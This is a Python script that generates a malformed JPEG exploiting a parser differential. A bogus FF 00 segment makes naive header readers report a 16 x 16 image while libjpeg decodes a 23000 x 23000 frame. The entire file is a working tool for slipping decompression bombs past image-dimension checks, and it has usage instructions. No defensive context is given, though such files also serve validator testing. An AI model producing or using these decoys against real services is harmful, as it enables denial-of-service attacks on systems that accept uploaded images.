#!/usr/bin/env python3
"""Writes a JPEG decoy of a few hundred bytes: libjpeg reads a 23000 x 23000
frame, while a reader that takes `FF 00` for a segment with a length skips that
frame and lands on a 16 x 16 frame header carried inside an APP1 segment.

Usage: make_decoy_jpeg.py OUT [SIDE]
"""
import struct
import sys


def segment(marker, payload):
    return bytes([0xFF, marker]) + struct.pack(">H", len(payload) + 2) + payload


def frame(side):
    # Baseline, 8 bits, one component sampled 1x1 with table 0.
    return segment(0xC0, bytes([8]) + struct.pack(">HH", side, side) + bytes([1, 1, 0x11, 0]))


def decoy(side=23000, frame_marker=0xC0):
    """The decoy's bytes; frame_marker 0xC2 makes the real frame progressive."""
    real = frame(side)
    real = real[:1] + bytes([frame_marker]) + real[2:]
    small = frame(16)
    # FF 00 and a "length" that takes a segment walker from its own first byte
    # past the real frame header, to the small one inside the APP1 after it.
    skip = 2 + len(real) + 4
    data = b"\xFF\xD8" + b"\xFF\x00" + struct.pack(">H", skip) + real + segment(0xE1, small)
    data += segment(0xDB, bytes([0]) + bytes([1] * 64))
    # One code of length 1 in each table: DC difference 0, AC end of block.
    data += segment(0xC4, bytes([0x00, 1] + [0] * 15 + [0]))
    data += segment(0xC4, bytes([0x10, 1] + [0] * 15 + [0]))
    # A progressive frame starts with its DC scan.
    data += segment(0xDA, bytes([1, 1, 0x00, 0, 0 if frame_marker == 0xC2 else 63, 0]))
    return data + bytes(64) + b"\xFF\xD9"


def main():
    out = sys.argv[1]
    side = int(sys.argv[2]) if len(sys.argv) > 2 else 23000
    with open(out, "wb") as f:
        f.write(decoy(side))


if __name__ == "__main__":
    main()
